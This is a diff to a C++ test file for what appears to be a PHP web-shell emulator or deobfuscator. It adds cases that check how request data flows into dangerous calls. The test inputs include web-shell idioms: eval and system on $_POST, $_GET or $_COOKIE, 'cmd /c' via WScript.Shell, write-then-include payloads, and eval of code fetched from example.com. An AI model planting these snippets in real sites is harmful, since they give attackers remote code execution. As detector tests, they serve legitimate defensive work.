@@ -6,6 +6,7 @@
 
 #include <filesystem>
 
+#include "php/darare_replay.h"
 #include "php/php_fixture.h"
 
 namespace qx::php {
@@ -57,7 +58,7 @@ const Case kCases[] = {
     {"IssetAndEmptyOnCookie", "<?php var_dump(isset($_COOKIE['k']), empty($_COOKIE['k']), isset($p['k']));",
      "bool(true)\nbool(false)\nbool(false)\n"},
     {"NullCoalesceOnRequestData", "<?php echo $_GET['x'] ?? 'default';", "$_GET[\"x\"]"},
-    {"DynamicCallOfGetElement", "<?php $_GET['a'](); echo 'after';", "$$_GET[\"a\"]()\n\nFatal error: Uncaught Error: Call to undefined function $_GET[\"a\"]()", true},
+    {"DynamicCallOfGetElement", "<?php $_GET['a'](); echo 'after';", "$$_GET[\"a\"]()\n\nWarning: Call to undefined function $_GET[\"a\"]()", true},
     {"DynamicCallOfExistingFunctionPrintsNothing", "<?php $f = 'strtoupper'; echo $f('_post');", "_POST"},
     {"AssertWithStringPrintsAndReturnsTrue", "<?php var_dump(assert('phpinfo()'));", "assert(phpinfo())bool(true)\n"},
     {"AssertThroughVariable", "<?php $f = 'assert'; $f($_POST['x']);", "assert($_POST[\"x\"])"},
@@ -116,7 +117,7 @@ const Case kCases[] = {
      "row"},
     {"MissingExtensionsShimmed",
      "<?php echo iconv('utf-8', 'cp1251', $_POST['a']), mb_convert_encoding('x', 'utf-8'); var_dump(curl_exec(curl_init('http://h/')));",
-     "$_POST[\"a\"]xbool(false)\n"},
+     "$_POST[\"a\"]xstring(16) \"$_REMOTE[\"curl\"]\"\n"},
     {"CurlyStringOffset", "<?php $s = 'abc'; echo $s{1}, $s{0}{0};", "ba"},
     {"NestedTernaryGroupsFromTheLeft", "<?php echo true ? 'a' : false ? 'b' : 'c';", "b"},
     {"BreakOutsideLoopEndsTheScript", "<?php echo 'a'; if (1) break; echo 'b';", "a"},
@@ -181,12 +182,105 @@ const Case kCases[] = {
      "$action$_POST[\"a\"]()\n", true},
     {"OpenTagWithoutSpace", "<?php$a=\"x\";echo $a;",
      "x"},
+    // Request data bound by reference or joined by array union stays request data.
+    {"ReferenceToElement", "<?php $a = &$_POST['x']; echo $a;", "$_POST[\"x\"]"},
+    {"ReferenceIntoProperty", "<?php $o = new stdClass; $o->p = &$_GET['y']; echo $o->p;", "$_GET[\"y\"]"},
+    {"ReferencePassedToFunction", "<?php function f(&$v) { echo $v; } f($_COOKIE['z']);", "$_COOKIE[\"z\"]"},
+    {"NestedWriteIntoRequestData", "<?php session_start(); $_SESSION['a']['b'] = 1; $_POST['p'][] = 2; echo $_SESSION['a']['b'], 'ok';",
+     "1ok"},
+    {"ArrayUnion", "<?php $r = $_GET + $_POST; echo $r['c'];", "$_GET[\"c\"]"},
+    {"ArrayUnionWithEmpty", "<?php $r = array() + $_POST; echo $r['c'];", "$_POST[\"c\"]"},
+    // Codecs pass only placeholders through; a word like _POST is decoded.
+    {"UrlDecodeOfCodeNamingPost", "<?php eval(urldecode(\"%40eval(%24_POST%5B'c'%5D)%3B\"));",
+     "eval(@eval($_POST['c']););\neval($_POST[\"c\"]);\n", true},
+    {"DigestOfWord", "<?php echo md5('a_POSTb'), '|', strtolower('X_GET'), '|', md5($_POST['p']);",
+     "f01a9719c500a637856a109ee1d0eb8d|x_get|$_POST[\"p\"]"},
+    // Payloads that come from elsewhere.
+    {"WriteThenInclude", "<?php file_put_contents('/nonexistent/x.php', $_POST['c']); include '/nonexistent/x.php'; echo '|';",
+     "file_put_contents($_POST[\"c\"]);\neval($_POST[\"c\"]);\n|"},
+    {"StreamWriteThenRequire", "<?php $f = @fopen('y.php', 'w'); fwrite($f, $_GET['d']); require 'y.php'; echo '|';",
+     "fwrite($_GET[\"d\"]);\neval($_GET[\"d\"]);\n|"},
+    {"RemoteContent", "<?php eval(file_get_contents('http://example.com/x.txt'));",
+     "eval($_REMOTE[\"http://example.com/x.txt\"]);\n", true},
+    {"CurlContent", "<?php $c = curl_init('http://example.com/'); eval(curl_exec($c));",
+     "eval($_REMOTE[\"curl\"]);\n", true},
+    {"DecryptedWithRequestKey", "<?php eval(openssl_decrypt('AAAA', 'aes-128-cbc', $_POST['k']));",
+     "eval($_POST[\"k\"]);\n", true},
+    {"UnserializedRequestData", "<?php class G { public $code = 'x'; private $p; function __destruct() { eval($this->code); } }\n"
+     "$d = unserialize($_COOKIE['s']); echo '|', $d['k'];",
+     "eval($_COOKIE[\"code\"]);\n", true},
+    // What is missing does not end the run.
+    {"UndefinedFunctionCarriesRequestData", "<?php $x = @mcrypt_decrypt(1, 'k', $_POST['d']); echo $x, '|after';",
+     "$_POST[\"d\"]|after"},
+    {"UndefinedDynamicCallGoesOn", "<?php $f = 'no_such_fn'; echo @$f(1), 'after';", "after"},
+    {"DynamicCallOfGetElementGoesOn", "<?php @$_GET['a'](); echo 'after';", "$$_GET[\"a\"]()\nafter"},
+    {"MissingClassIsStubbed", "<?php $w = new COM('WScript.Shell'); $w->exec('cmd /c ' . $_POST['c']); echo 'after';",
+     "exec(cmd /c $_POST[\"c\"]);\nafter"},
+    {"MissingNamespacedClassStatic", "<?php echo Foo\\Bar::run($_GET['q']), '|', get_class(new Foo\\Bar);",
+     "run($_GET[\"q\"]);\n$_GET[\"q\"]|Foo\\Bar"},
+    {"ClassExistsStaysStock", "<?php var_dump(class_exists('DOMDocument'));", "bool(false)\n"},
+    {"MissingRequireGoesOn", "<?php @require 'nosuch.php'; @require_once 'nosuch2.php'; echo 'after';", "after"},
+    {"FatalShownWhateverErrorReporting", "<?php error_reporting(0); throw new Exception('boom');",
+     "\nFatal error: Uncaught Exception: boom", true},
+    // PHP 5 loose comparison of numbers with non-numeric strings.
+    {"LooseSearch", "<?php var_dump(in_array(0, array('abc')), array_search(0, array('x' => 'abc')), in_array(0, array('abc'), true));",
+     "bool(true)\nstring(1) \"x\"\nbool(false)\n"},
+    {"LooseSort", "<?php $a = array(5, 'abc', 3); sort($a); echo implode(',', $a), '|'; $b = array('k' => 5, 'l' => 'abc'); arsort($b); echo implode(',', array_keys($b));",
+     "abc,3,5|k,l"},
 };
+
+// Scripts run in their own directory: a relative read finds a sibling file.
+TEST(DarareDirectoryTest, RelativeReadFindsSiblingFile) {
+  test::TempDir dir;
+  dir.Write("p.txt", "echo 'sibling';");
+  auto path = dir.Write("shell.php", "<?php eval(file_get_contents('p.txt')); echo '|', basename(getcwd());");
+  auto context = test::SharedEngine().NewContext();
+  ASSERT_TRUE(context.ok());
+  std::string out;
+  (*context)->Output = [&out](std::string_view bytes) {
+    out.append(bytes);
+    return true;
+  };
+  const auto before = std::filesystem::current_path();
+  ASSERT_TRUE((*context)->Exec(path.string()).ok());
+  (*context)->Destroy();
+  EXPECT_EQ(out, "eval(echo 'sibling';);\nsibling|" + dir.path().filename().string());
+  EXPECT_EQ(std::filesystem::current_path(), before);
+}
+
+// Functions and methods the script defines but never calls are called after
+// it ends when asked (a replay does), with neutral arguments; called ones are
+// not called again.
+TEST(DarareUncalledTest, DefinedButUncalledFunctionsRun) {
+  const char* script =
+      "<?php function hidden($a) { echo \"hidden($a)\\n\"; eval($_POST['x']); }\n"
+      "function used() { echo \"used\\n\"; }\n"
+      "class K { function m() { system($_GET['c']); } static function s() { echo \"static\\n\"; } }\n"
+      "abstract class A { function n() { echo \"abstract\\n\"; } }\n"
+      "used(); exit;";
+  EXPECT_EQ(test::RunScript(script), "used\n");
+  darare_set_call_uncalled(1);
+  std::string out = test::RunScript(script);
+  darare_set_call_uncalled(0);
+  EXPECT_EQ(out.rfind("used\n", 0), 0u) << out;
+  EXPECT_EQ(out.find("used\n", 1), std::string::npos) << out;
+  EXPECT_NE(out.find("hidden($_ARG[0])\neval($_POST[\"x\"]);\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("system($_GET[\"c\"]);\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("static\n"), std::string::npos) << out;
+  EXPECT_EQ(out.find("abstract"), std::string::npos) << out;
+}
 
 TEST(DarareEvalTest, ParseErrorInEvalIsReportedAndTheScriptGoesOn) {
   std::string out = RunScript("<?php var_dump(eval($_POST['cmd'])); echo 'goes on';");
   EXPECT_EQ(out.rfind("eval($_POST[\"cmd\"]);\n\nParse error: syntax error", 0), 0u) << out;
   EXPECT_NE(out.find("eval()'d code on line 1\nbool(false)\ngoes on"), std::string::npos) << out;
+}
+
+TEST(DarareEvalTest, PregReplaceOfCodeThatDoesNotCompileIsFatalAfterItsLine) {
+  std::string out = RunScript("<?php echo preg_replace('/(a)/e', 'x(', 'a'); echo 'after';");
+  EXPECT_EQ(out.rfind("preg_replace(\"pattern,x(,a\")\n", 0), 0u) << out;
+  EXPECT_NE(out.find("Failed evaluating code: \nx("), std::string::npos) << out;
+  EXPECT_EQ(out.find("after"), std::string::npos) << out;
 }
 
 std::string CaseName(const testing::TestParamInfo<Case>& info) { return info.param.name; }
